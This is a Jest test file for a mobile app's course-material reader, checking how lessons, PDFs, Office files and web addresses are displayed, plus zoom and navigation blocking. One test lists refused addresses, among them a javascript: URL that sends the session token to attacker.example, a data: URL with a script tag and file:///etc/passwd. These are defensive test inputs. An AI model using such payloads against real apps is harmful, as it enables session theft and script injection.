/*
 * Renders the whole app at the reader route and checks which view a material gets: rich text, a
 * web view, the system preview page or the unavailable notice. The material travels in the route's
 * query string, so a test chooses its case by the address and content it gives to one of the
 * openers. Assertions then read the screen, the fake web view's source, props and injected
 * scripts, and the logs. Kept and shared files sit in module-level collections that are emptied
 * after each test, and a kept file has to be in place before the app renders.
 */
import { router } from 'expo-router';
import { act, fireEvent, waitFor } from 'expo-router/testing-library';

import { lockdownScript } from '@/learning/lockdownScript';
import { zoomScript } from '@/learning/zoom';

import { keptFiles } from '../fakes/appFiles';
import { takeLogs } from '../fakes/console';
import { answer, requestsTo } from '../fakes/server';
import { lastWebView, shownWebViews } from '../mocks/react-native-webview';
import { renderApp, screen, storeSession } from '../renderApp';

// Jest hoists this call above the imports, so the factory has to require the fake itself instead
// of using an imported name.
jest.mock('@/platform/files', () => require('../fakes/appFiles').appFilesModule);

/**
 * Filled by the fake shareFile below and emptied in place after each test, so a test sees just its
 * own shares.
 */
const sharedFiles: { uri: string; options: object }[] = [];
jest.mock('@/platform/sharing', () => ({
  sharing: {
    isAvailable: async () => true,
    shareFile: async (uri: string, options: object) => {
      sharedFiles.push({ uri, options });
    },
  },
}));

const VIEWER = 'http://localhost:8080/viewer';

function readerPath(params: { url?: string; title?: string; content?: string }) {
  const query = new URLSearchParams({ title: 'Week 1 Notes', url: '', content: '', ...params });
  return `/courses/5/reader?${query}`;
}

/**
 * Starts the app directly on the reader, so there is no earlier screen to go back to. The session
 * has to be stored before rendering, since the start-up request to /auth/me is what the opener
 * waits for.
 */
async function openReader(params: { url?: string; title?: string; content?: string }) {
  storeSession();
  const app = renderApp(readerPath(params));
  await waitFor(() => expect(requestsTo('GET /auth/me')).toHaveLength(1));
  // An empty async act lets promises that are already pending settle and their state updates
  // render before the test looks at the screen.
  await act(async () => {});
  return app;
}

/** Opens the reader from the Learning tab, a while after the start (as a student would), so it has a screen to go back to. */
async function openFromLearning(params: { url?: string; title?: string; content?: string }) {
  storeSession();
  // Set before rendering, because the Learning tab requests the courses as soon as it opens.
  answer('GET /courses', { json: [] });
  const app = renderApp('/learning');
  await waitFor(() => expect(requestsTo('GET /courses')).toHaveLength(1));
  // The rich text renderer warns about redraws less than 60 ms after the clock's start, which a fake clock stands at.
  await act(async () => jest.advanceTimersByTime(1000));
  await act(async () => router.push(readerPath(params)));
  return app;
}

const zoomOutButton = () => screen.getByRole('button', { name: 'Zoom out' });
const zoomInButton = () => screen.getByRole('button', { name: 'Zoom in' });

afterEach(() => {
  keptFiles.clear();
  sharedFiles.length = 0;
});

describe('what the reader shows', () => {
  test('an HTML lesson shows as rich text, without a web view or zoom controls', async () => {
    await openFromLearning({ content: '<h1>Derivatives</h1><p>The slope of a curve.</p>' });
    expect(screen.getByText('Derivatives')).toBeTruthy();
    expect(screen.getByText('The slope of a curve.')).toBeTruthy();
    expect(screen.getByText('Week 1 Notes')).toBeTruthy();
    expect(shownWebViews()).toHaveLength(0);
    expect(screen.queryByRole('button', { name: 'Zoom in' })).toBeNull();
  });

  // The address wins over the text: the content is not used even as an addition below the web
  // view.
  test('with an address and a text only the web view shows', async () => {
    await openReader({ url: 'https://orvel.test/lessons/intro.html', content: '<p>Hidden text</p>' });
    expect(lastWebView().source).toEqual({ uri: 'https://orvel.test/lessons/intro.html' });
    expect(screen.queryByText('Hidden text')).toBeNull();
    expect(screen.queryByRole('button', { name: 'Zoom in' })).toBeNull();
  });

  test('a material with neither shows "Material Unavailable", and Go Back returns', async () => {
    const app = await openFromLearning({});
    expect(screen.getByText('Material Unavailable')).toBeTruthy();
    fireEvent.press(screen.getByRole('button', { name: 'Go Back' }));
    await waitFor(() => expect(app.getPathname()).toBe('/learning'));
  });

  test.each([
    'javascript:fetch("http://attacker.example/"+localStorage.getItem("session_token"))',
    'data:text/html,<script>alert(1)</script>',
    'vbscript:msgbox(1)',
    'blob:http://attacker.example/3b1f.pdf',
    'file:///etc/passwd.pdf',
  ])('the refused address %p shows "Material Unavailable", reads no file and loads nothing', async (url) => {
    // Bytes are kept under the refused address itself, so a reader that went on to read it would
    // find something to show and the checks below would fail.
    keptFiles.set(url, 'bytes');
    await openReader({ url, content: '<p>Lesson text</p>' });
    expect(screen.getByText('Material Unavailable')).toBeTruthy();
    expect(screen.queryByText('Lesson text')).toBeNull();
    expect(shownWebViews()).toHaveLength(0);
  });

  // The upper-case extension and the query after it show that the file kind is recognised
  // regardless of both.
  test('a network PDF opens through the viewer, locked down, behind "Securing View..." until it has loaded', async () => {
    await openReader({ url: 'https://orvel.test/files/Week1.PDF?v=2' });
    const webView = lastWebView();
    // The whole address is escaped into one parameter. Its own ?v=2 becomes %3Fv%3D2 and so stays
    // part of the document's address instead of becoming a parameter of the viewer.
    expect(webView.source).toEqual({
      uri: `${VIEWER}?url=https%3A%2F%2Forvel.test%2Ffiles%2FWeek1.PDF%3Fv%3D2&embedded=true`,
    });
    expect(webView.props.injectedJavaScript).toBe(lockdownScript);
    expect(webView.props).toMatchObject({
      setSupportMultipleWindows: false,
      allowFileAccess: true,
      allowFileAccessFromFileURLs: false,
      allowUniversalAccessFromFileURLs: false,
    });
    // The cover is already up before the web view reports any loading, and it goes away only after
    // loadEnd.
    expect(screen.getByText('Securing View...')).toBeTruthy();
    webView.loadStart();
    webView.loadEnd();
    expect(screen.queryByText('Securing View...')).toBeNull();
  });

  test('a kept Office file opens the system preview view, which hands the file to the share sheet', async () => {
    await openReader({ url: 'file:///documents/13.docx' });
    expect(screen.getByText('Offline Office documents should be viewed using the system preview.')).toBeTruthy();
    expect(shownWebViews()).toHaveLength(0);
    // Sharing is asynchronous, so the press is wrapped in an async act to let the share call
    // finish before sharedFiles is read.
    await act(async () => fireEvent.press(screen.getByRole('button', { name: 'Open System Preview' })));
    // Both type fields are expected because expo-sharing uses UTI on iOS and mimeType on Android.
    expect(sharedFiles).toEqual([
      {
        uri: 'file:///documents/13.docx',
        options: {
          UTI: 'org.openxmlformats.wordprocessingml.document',
          mimeType: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
        },
      },
    ]);
  });

  test('a kept file of another kind loads directly, without zoom controls', async () => {
    keptFiles.set('file:///documents/14.txt', 'notes');
    await openReader({ url: 'file:///documents/14.txt' });
    expect(lastWebView().source).toEqual({ uri: 'file:///documents/14.txt' });
    expect(screen.queryByRole('button', { name: 'Zoom in' })).toBeNull();
  });
});

describe('a kept PDF', () => {
  test('is read as Base64 behind "Securing Document View..." and drawn by the document page', async () => {
    keptFiles.set('file:///documents/12.pdf', '%PDF-1.4 pages');
    // Renders without openReader, whose extra act could let the file read finish before the
    // interim message is seen.
    storeSession();
    renderApp(readerPath({ url: 'file:///documents/12.pdf' }));
    await waitFor(() => expect(screen.getByText('Securing Document View...')).toBeTruthy());
    await waitFor(() => expect(shownWebViews()).toHaveLength(1));
    const source = lastWebView().source as { html: string };
    // JSON.stringify adds the quotes, so this looks for the complete string literal in the page:
    // "JVBERi0xLjQgcGFnZXM=".
    expect(source.html).toContain(JSON.stringify(Buffer.from('%PDF-1.4 pages').toString('base64')));
    expect(source.html).toContain('http://localhost:8080/cdn/pdfjs-dist@3.11.174/build/pdf.min.js');
    expect(screen.getByRole('button', { name: 'Zoom in' })).toBeTruthy();
  });

  // The kept copies are used as a pair or not at all: with the worker missing, the page does not
  // carry the kept library either.
  test.each([
    ['both PDF.js files kept', ['pdf.min.js', 'pdf.worker.min.js'], true],
    ['only the library kept', ['pdf.min.js'], false],
  ])('with %s, the document page carries the kept copies: %p', async (_case, kept, carried) => {
    keptFiles.set('file:///documents/12.pdf', '%PDF-1.4 pages');
    // The kept name includes the PDF.js version, for example pdfjs-3.11.174-pdf.min.js, so a copy
    // stored under another version would not match.
    for (const name of kept) keptFiles.set(`file:///documents/pdfjs-3.11.174-${name}`, `kept ${name}`);
    await openReader({ url: 'file:///documents/12.pdf' });
    await waitFor(() => expect(shownWebViews()).toHaveLength(1));
    const { html } = lastWebView().source as { html: string };
    expect(html.includes('"keptLibrary":"kept pdf.min.js"')).toBe(carried);
    expect(html.includes('"keptWorker":"kept pdf.worker.min.js"')).toBe(carried);
  });

  test('that cannot be read is logged and given to the web view by its own address', async () => {
    // Nothing is kept under this address, so the read fails and the reader falls back to the plain
    // address.
    await openReader({ url: 'file:///documents/gone.pdf' });
    await waitFor(() => expect(shownWebViews()).toHaveLength(1));
    expect(lastWebView().source).toEqual({ uri: 'file:///documents/gone.pdf' });
    expect(takeLogs('error', 'Local PDF load error:')).toHaveLength(1);
  });
});

describe('zoom', () => {
  test('two presses of zoom out from 100% reach 50% and disable it; each factor is sent to the page', async () => {
    await openReader({ url: 'https://orvel.test/files/a.pdf' });
    expect(screen.getByText('100%')).toBeTruthy();
    // The page is sent the starting factor once, before any button is pressed.
    expect(lastWebView().injected).toEqual([zoomScript(1)]);
    fireEvent.press(zoomOutButton());
    fireEvent.press(zoomOutButton());
    expect(screen.getByText('50%')).toBeTruthy();
    expect(zoomOutButton().props.accessibilityState).toMatchObject({ disabled: true });
    // Each press takes off 0.25, so 1 goes to 0.75 and then 0.5, the lower limit.
    expect(lastWebView().injected).toEqual([zoomScript(1), zoomScript(0.75), zoomScript(0.5)]);
  });

  test('twelve presses of zoom in reach 400% and disable it', async () => {
    await openReader({ url: 'https://orvel.test/files/deck.pptx' });
    // With the same step of 0.25, twelve presses give 1 + 12 × 0.25 = 4, the upper limit. Zooming
    // out has to stay enabled there.
    for (let press = 0; press < 12; press++) fireEvent.press(zoomInButton());
    expect(screen.getByText('400%')).toBeTruthy();
    expect(zoomInButton().props.accessibilityState).toMatchObject({ disabled: true });
    expect(zoomOutButton().props.accessibilityState).toMatchObject({ disabled: false });
  });
});

describe('navigation inside the viewer', () => {
  test('Google Drive and the full viewer page are blocked and logged; other sites open in place', async () => {
    await openReader({ url: 'https://orvel.test/files/a.pdf' });
    const webView = lastWebView();
    // navigate returns the reader's decision on a page the web view wants to open: false stops it,
    // true lets it load.
    expect(webView.navigate('https://drive.google.com/file/d/1/view')).toBe(false);
    expect(webView.navigate(`${VIEWER}?url=https%3A%2F%2Forvel.test%2Ffiles%2Fa.pdf`)).toBe(false);
    expect(webView.navigate('https://en.wikipedia.org/wiki/PDF')).toBe(true);
    // Same viewer address as the blocked one, but with embedded=true, which is what tells the two
    // apart.
    expect(webView.navigate(`${VIEWER}?url=other&embedded=true`)).toBe(true);
    // Comparing the full list also shows that the two allowed addresses were not logged.
    expect(takeLogs('info', '[Security] Blocked navigation to:')).toEqual([
      '[Security] Blocked navigation to: https://drive.google.com/file/d/1/view',
      `[Security] Blocked navigation to: ${VIEWER}?url=https%3A%2F%2Forvel.test%2Ffiles%2Fa.pdf`,
    ]);
  });
});
